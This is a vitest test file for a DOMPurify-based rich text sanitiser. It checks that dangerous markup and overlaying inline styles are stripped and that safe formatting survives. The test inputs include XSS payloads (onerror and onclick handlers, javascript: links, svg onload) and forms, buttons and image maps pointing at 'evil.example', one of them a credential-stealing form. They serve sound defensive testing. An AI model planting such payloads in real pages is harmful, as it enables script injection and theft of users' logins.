/*
 * Runs markup through one sanitiser built over an empty jsdom window, then parses the output again
 * and queries the resulting fragment, so most expectations rest on the DOM a view would get and
 * not on the output text. Two tables cover the elements and attributes that must vanish and the
 * inline styles that must shrink to a bounded subset; the single tests check what has to survive.
 * The sanitiser is shared by all cases, which works because its probe element has its whole style
 * attribute replaced for each value read.
 */
import { describe, expect, it } from 'vitest';
import { JSDOM } from 'jsdom';
import { createRichTextSanitizer } from './richText';

const { window } = new JSDOM('');
/**
 * The sanitiser needs this window twice: DOMPurify is built on it, and its document creates the
 * probe that parses inline styles. Taking the parameter type from the function avoids importing
 * the library's own type here.
 */
const { sanitize } = createRichTextSanitizer(window as unknown as Parameters<typeof createRichTextSanitizer>[0]);
const dom = (html: string) => JSDOM.fragment(sanitize(html));
/**
 * Null means that the element has no style attribute at all. The sanitiser drops the attribute
 * when no declaration is kept, so an empty style never stands in for null.
 */
const styleOf = (html: string) => dom(html).firstElementChild?.getAttribute('style') ?? null;

describe('rich text sanitiser', () => {
  // Each selector must match nothing afterwards. Where the tag itself is allowed, as with img or
  // p, the row selects the attribute, since the element stays. The data: image row depends on the
  // sanitiser's own hook, because DOMPurify by default accepts data: in an img src.
  it.each([
    ['the script element', '<p>a</p><script>window.x=1</script>', 'script'],
    ['the image error handler', '<img src="/p.jpg" onerror="window.x=1">', '[onerror]'],
    ['the click handler', '<p onclick="window.x=1">a</p>', '[onclick]'],
    ['the script link', '<a href="javascript:window.x=1">a</a>', 'a[href]'],
    ['the script link in odd case and spacing', '<a href=" JaVaScRiPt:window.x=1">a</a>', 'a[href]'],
    ['the frame', '<iframe src="https://example.com"></iframe>', 'iframe'],
    ['the svg onload', '<svg onload="window.x=1"><circle r="1"/></svg>', 'svg'],
    ['the media error handler', '<video src="/v.mp4" onerror="window.x=1"></video>', '[onerror]'],
    ['the form that posts elsewhere', '<form action="https://evil.example/steal" method="post"><p>登录</p></form>', 'form'],
    ['the password field', '<p><input type="password" name="pw"></p>', 'input'],
    ['the text area and choice', '<textarea>x</textarea><select><option>a</option></select>', 'textarea, select, option'],
    ['the button', '<button formaction="https://evil.example">确定</button>', 'button'],
    ['the style element', '<style>.cu-back{display:none}</style><p>a</p>', 'style'],
    ['classes and ids, which the client\'s stylesheet would dress', '<div class="van-overlay" id="app">a</div>', '[class], [id]'],
    ['the hidden and popover', '<div hidden>a</div><div popover>b</div>', '[hidden], [popover]'],
    ['the image map whose areas are links', '<img src="/p.jpg" usemap="#m"><map name="m"><area href="https://evil.example"></map>', 'map, area, [usemap]'],
    ['the dialog', '<dialog open>a</dialog>', 'dialog'],
    ['the image of another scheme', '<img src="data:image/svg+xml,<svg/>">', 'img[src]'],
    ['the poster of another scheme', '<video poster="blob:https://x/1"></video>', 'video[poster]'],
  ])('drops %s', (_name, html, selector) => {
    expect(dom(html).querySelector(selector)).toBeNull();
  });

  // Expected texts are the parser's serialisation, so #fff returns as rgb(255, 255, 255) and the
  // background shorthand is reduced to its colour part. Bare numbers count as 16 px each:
  // line-height 1.6 gives 25.6, within 80, while 90 gives 1440 and is dropped. Negative lengths
  // fail whatever their size.
  it.each([
    ['fixed overlay', 'position:fixed; inset:0; z-index:9999; background:#fff', 'background-color: rgb(255, 255, 255)'],
    ['absolute placing', 'position:absolute; top:0; left:0; color:red', 'color: red'],
    ['hiding', 'display:none; visibility:hidden; opacity:0', null],
    ['moving by transform', 'transform:translateY(-200px)', null],
    ['pulling over what is above', 'margin-top:-400px; margin-bottom:4px', 'margin-bottom: 4px'],
    ['a huge box', 'width:3000px; height:5000px; font-size:200px; line-height:90', null],
    ['sizes by calculation', 'height:calc(100vh + 10px)', null],
    ['pictures from style', 'background-image:url(https://evil.example/t.png); font-weight:bold', 'font-weight: bold'],
    ['formatting', 'color:#333; text-align:center; font-size:15px; line-height:1.6', 'color: rgb(51, 51, 51); text-align: center; font-size: 15px; line-height: 1.6'],
    ['bounded sizes', 'width:100%; max-width:300px; padding-left:12px', 'width: 100%; max-width: 300px; padding-left: 12px'],
  ])('keeps of an inline style only what cannot cover: %s', (_name, style, kept) => {
    // The style sits inside a double-quoted attribute, so a table value must not contain double
    // quotes.
    expect(styleOf(`<div style="${style}">a</div>`)).toBe(kept);
  });

  it('keeps text formatting, lists, safe links, tables, images, video and audio', () => {
    const html = '<h3>t</h3><p style="color:red"><strong>b</strong><em>i</em></p><ul><li>x</li></ul><ol start="2"><li>y</li></ol>'
      + '<a href="https://example.com/x">l</a><table><tr><td colspan="2">1</td></tr></table>'
      + '<img src="/errands/images/notice_1.jpg" alt="p"><img src="https://cdn.example.com/a.png">'
      + '<video src="/v.mp4" controls poster="/p.jpg"></video><audio controls><source src="/a.mp3" type="audio/mpeg"></audio>';
    const f = dom(html);
    expect(f.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x');
    // Both accepted forms of address are covered: a path without a scheme and a full https one.
    expect([...f.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['/errands/images/notice_1.jpg', 'https://cdn.example.com/a.png']);
    expect(f.querySelector('video')?.hasAttribute('controls')).toBe(true);
    expect(f.querySelector('video')?.getAttribute('poster')).toBe('/p.jpg');
    expect(f.querySelector('audio source')?.getAttribute('src')).toBe('/a.mp3');
    expect(f.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(f.querySelector('ol')?.getAttribute('start')).toBe('2');
    expect(f.querySelectorAll('li').length).toBe(2);
    // The space after the colon is not in the input; it shows that the style was rebuilt from
    // parsed declarations.
    expect(f.querySelector('p')?.getAttribute('style')).toBe('color: red');
    expect(f.querySelector('strong')?.textContent).toBe('b');
  });

  it('keeps the text of what it drops', () => {
    // DOMPurify keeps the children of a removed form by default, so the paragraph moves up in its
    // place.
    expect(dom('<form><p>请输入密码</p><input name="pw"></form>').textContent).toBe('请输入密码');
  });

  // These values return before DOMPurify is called, so 42 does not become the text "42".
  it.each([[''], [undefined], [42]])('reads %s as no markup', (v) => expect(sanitize(v)).toBe(''));
});
